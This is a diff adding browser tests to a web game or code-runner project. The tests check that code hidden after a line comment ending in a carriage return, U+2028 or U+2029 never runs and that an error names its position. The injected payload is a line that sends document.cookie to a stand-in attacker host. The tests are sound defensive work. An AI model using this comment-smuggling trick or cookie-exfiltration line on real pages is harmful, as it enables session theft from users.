@@ -48,6 +48,25 @@ test("a broken program shows one readable error and nothing keeps failing", asyn
   expect(errors.length).toBeLessThanOrEqual(1);
 });
 
+for (const [name, end] of [["a carriage return", "\r"], ["a line separator", "\u2028"], ["a paragraph separator", "\u2029"]] as const) {
+  test(`code after a line comment that ${name} ends never runs, and the page says where it stands`, async ({ page }) => {
+    const attack = builtDocument();
+    // The compiled text ends with a line feed, so the comment stands first on the line after its last.
+    const commentLine = attack.blockCode.split("\n").length;
+    attack.blockCode += `// x${end}fetch("https://attacker.invalid/?c=" + document.cookie);\n`;
+    const reached: string[] = [];
+    await page.route("https://attacker.invalid/**", (route) => {
+      reached.push(route.request().url());
+      return route.fulfill({ status: 204 });
+    });
+    await serveDocument(page, attack);
+    await page.goto("/");
+    await page.waitForTimeout(500);
+    expect(reached).toEqual([]);
+    await expect(errorBox(page)).toContainText(`line ${commentLine}, column 1: a line comment`);
+  });
+}
+
 test("slow music starts when it arrives, without a warning, and the game plays meanwhile", async ({ page }) => {
   const warnings: string[] = [];
   page.on("console", (m) => m.type() === "warning" && warnings.push(m.text()));
